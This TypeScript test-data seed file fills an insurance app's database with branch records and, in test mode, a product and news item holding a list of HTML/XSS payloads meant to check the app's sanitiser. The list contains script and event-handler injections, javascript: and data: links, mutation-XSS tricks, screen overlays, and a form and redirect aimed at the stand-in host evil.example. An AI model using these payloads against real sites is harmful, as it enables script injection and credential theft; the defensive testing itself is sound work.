import type { DatabaseSync } from 'node:sqlite';
import { addDays } from '../dates.ts';
import { Prng } from './prng.ts';
import { branchTowns } from './branch-towns.ts';

/** Its own generator, so that adding here never moves the policies and people of the main seed. */
const SEED = 20260411;

/** The first code of the branches added here; the main seed's branches end below it. */
const FIRST_CODE = 101;

/**
 * HTML that tries every way we know of to run script, leave its box or send the user elsewhere.
 * The app must show it as harmless text: nothing may set `window.__valtoraPwned`, open a dialog,
 * post a form or draw over the screen. The one outside link must open in the external browser.
 */
export const hostileHtml = [
  '<h3>Markup safety check</h3>',
  '<p>This text is sent by the sandbox on purpose. Nothing in it may run or draw outside this box.</p>',
  "<script>window.__valtoraPwned = 'script'</script>",
  '<img src="/media/nothing-here.png" alt="" onerror="window.__valtoraPwned = \'img onerror\'">',
  '<svg onload="window.__valtoraPwned = \'svg onload\'"><circle cx="5" cy="5" r="5"/></svg>',
  '<iframe src="javascript:parent.__valtoraPwned = \'iframe\'"></iframe>',
  '<iframe srcdoc="&lt;script&gt;parent.__valtoraPwned = \'srcdoc\'&lt;/script&gt;"></iframe>',
  '<p><a href="javascript:window.__valtoraPwned = \'javascript link\'">A javascript link</a></p>',
  '<p><a href="  JaVaScRiPt:window.__valtoraPwned = \'mixed case link\'">A mixed-case link</a></p>',
  '<p><a href="jav&#x09;ascript:window.__valtoraPwned = \'tab link\'">A link with a tab</a></p>',
  '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">A data link</a></p>',
  '<p><a href="https://www.example.com/valtora-plans" target="_self">An outside link</a></p>',
  '<form action="https://evil.example/steal" method="post"><input name="pin" value="1234"><button type="submit">Send the form</button></form>',
  '<style>body { display: none !important; } .nav-page { visibility: hidden !important; }</style>',
  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.9)">A cover over the screen</div>',
  '<div class="nav-page" style="position: absolute; top: -400px; left: -400px; width: 2000px; height: 2000px">A cover borrowing the app\'s class</div>',
  '<p onclick="window.__valtoraPwned = \'onclick\'" onmouseover="window.__valtoraPwned = \'onmouseover\'">A paragraph with handlers</p>',
  '<details open ontoggle="window.__valtoraPwned = \'ontoggle\'"><summary>Details</summary></details>',
  '<input autofocus onfocus="window.__valtoraPwned = \'onfocus\'">',
  '<object data="javascript:window.__valtoraPwned = \'object\'"></object><embed src="javascript:window.__valtoraPwned = \'embed\'">',
  '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E" alt="">',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__valtoraPwned=1&gt;"></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=window.__valtoraPwned=\'noscript\'>"></p></noscript>',
  '<meta http-equiv="refresh" content="0; url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<p id="location" name="cookie">Names that would shadow the page\'s own</p>',
  '<p>The end of the check.</p>',
].join('');

export const hostileProduct = { code: '199', group: 'Endowment Plans', name: 'Markup Safety Check', nameLocal: 'सुरक्षा जाँच' } as const;
export const hostileNewsId = '190';

/** Adds the long branch list to the seeded database. */
export function seedContent(db: DatabaseSync): void {
  const rng = new Prng(SEED);
  const insertBranch = db.prepare('INSERT INTO branches VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)');
  const towns = branchTowns.map((t) => t[0]);
  branchTowns.forEach(([town, district, townLocal, districtLocal, lat, lon], i) => {
    const code = String(FIRST_CODE + i).padStart(3, '0');
    const twice = towns.indexOf(town) !== towns.lastIndexOf(town);
    const name = twice ? `${town} ${district} Branch` : `${town} Branch`;
    const street = rng.pick(['Main Road', 'Bazaar', 'Buspark Road', 'Hospital Road', 'Chowk', 'Ward 1', 'Ward 5']);
    const address = town === district ? `${street}, ${town}` : `${street}, ${town}, ${district}`;
    const addressLocal = town === district ? townLocal : `${townLocal}, ${districtLocal}`;
    const slug = (twice ? `${town}-${district}` : town).toLowerCase().replace(/\s+/g, '-');
    const manager = `${rng.pick(['Bikash', 'Sarita', 'Dipesh', 'Laxmi', 'Kiran', 'Usha'])} ${rng.pick(['Karki', 'Rai', 'Thapa', 'Joshi', 'Dahal', 'Magar'])}`;
    insertBranch.run(
      code,
      'Branch',
      name,
      `${townLocal} शाखा`,
      address,
      addressLocal,
      `+977-${rng.int(10, 99)}-${rng.digits(6)}`,
      rng.chance(0.5) ? `+977-${rng.int(10, 99)}-${rng.digits(6)}` : null,
      `${slug}@valtora.com.np`,
      rng.chance(0.4) ? String(rng.int(100, 299)) : null,
      manager,
      `98${rng.digits(8)}`,
      `${manager.split(' ')[0].toLowerCase()}.${slug}@valtora.com.np`,
      0,
      `HO/${code}`,
      lat,
      lon,
    );
  });
}

/**
 * Test mode only: one product and one news item full of attacks, for the journeys that check the
 * app's sanitiser. A demo never shows them: to a user they would look like a break-in, and every
 * page that showed them would report blocked scripts.
 */
export function seedMarkupChecks(db: DatabaseSync, today: string): void {
  db.prepare('INSERT INTO products VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)').run(
    hostileProduct.code,
    hostileProduct.group,
    hostileProduct.name,
    hostileProduct.nameLocal,
    `/media/products/${hostileProduct.code}.svg`,
    hostileHtml,
    0,
    0,
    0,
  );

  db.prepare('INSERT INTO news VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)').run(
    hostileNewsId,
    90,
    'B',
    'Blog',
    'C',
    'Corporate',
    'Markup safety check <img src=x onerror="window.__valtoraPwned = \'title\'">',
    'A news item whose text tries to run script; the app shows it as harmless text.',
    hostileHtml,
    'Valtora Communications',
    null,
    `/media/news/${hostileNewsId}.svg`,
    'check',
    '3',
    `${addDays(today, -120)}T09:00:00`,
    null,
  );
}
